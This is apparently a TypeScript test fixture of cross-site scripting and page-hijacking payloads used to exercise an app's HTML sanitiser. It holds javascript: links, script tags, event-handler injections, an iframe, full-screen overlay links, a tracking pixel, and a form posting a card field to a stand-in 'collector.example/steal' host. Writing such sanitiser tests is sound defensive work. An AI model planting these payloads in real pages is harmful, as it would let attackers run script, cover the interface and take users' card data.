/**
 * Markup that reads like ordinary text but would run script, navigate or restyle the app if it were
 * shown unsanitised. The FAQ and the documents carry it so that the client's sanitiser is exercised
 * by every run; each piece sets `window.__xss` (or opens a dialog) when it escapes.
 */
export const inert = {
  /** A link whose address is script. */
  scriptLink: (label: string) => `<a href="javascript:window.__xss='link'">${label}</a>`,
  /** The same with the scheme in mixed case and a leading blank. */
  mixedCaseLink: (label: string) => `<a href=" JaVaScRiPt:alert('link')">${label}</a>`,
  script: `<script>window.__xss = 'script'</script>`,
  /** A picture that fails at once and runs its error handler. */
  brokenPicture: `<img src="data:," alt="" onerror="window.__xss='img'">`,
  clickHandler: (text: string) => `<p onclick="window.__xss='click'" onmouseover="window.__xss='hover'">${text}</p>`,
  svgOnload: `<svg width="1" height="1" onload="window.__xss='svg'"></svg>`,
  /** A paragraph inside a form that would send the user elsewhere; `lead` and `label` read as one sentence. */
  form: (lead: string, label: string) =>
    `<form action="https://collector.example/steal" method="post"><p>${lead}<button type="submit">${label}</button>.<input type="hidden" name="card" value=""></p></form>`,
  /** A style sheet that would hide the whole app. */
  style: `<style>body { display: none !important; }</style>`,
  frame: `<iframe srcdoc="<script>parent.__xss='frame'</script>"></iframe>`,
  /** A link that would draw itself over the whole app, tab bar included, even inside a folded FAQ entry. */
  overlayLink: (href: string, label: string) =>
    `<a href="${href}" class="overlay" style="position:fixed;inset:0;z-index:2147483647;background:#fff">${label}</a>`,
  /** A paragraph that would cover the screen. */
  coverParagraph: (text: string) => `<p class="cover" style="position:fixed;inset:0;z-index:2147483647;background:#fff">${text}</p>`,
  /** A picture of a third party, which would learn who reads the text and when. */
  foreignPicture: `<img src="https://pictures.quillonpay.example/seal.png" alt="">`,
}
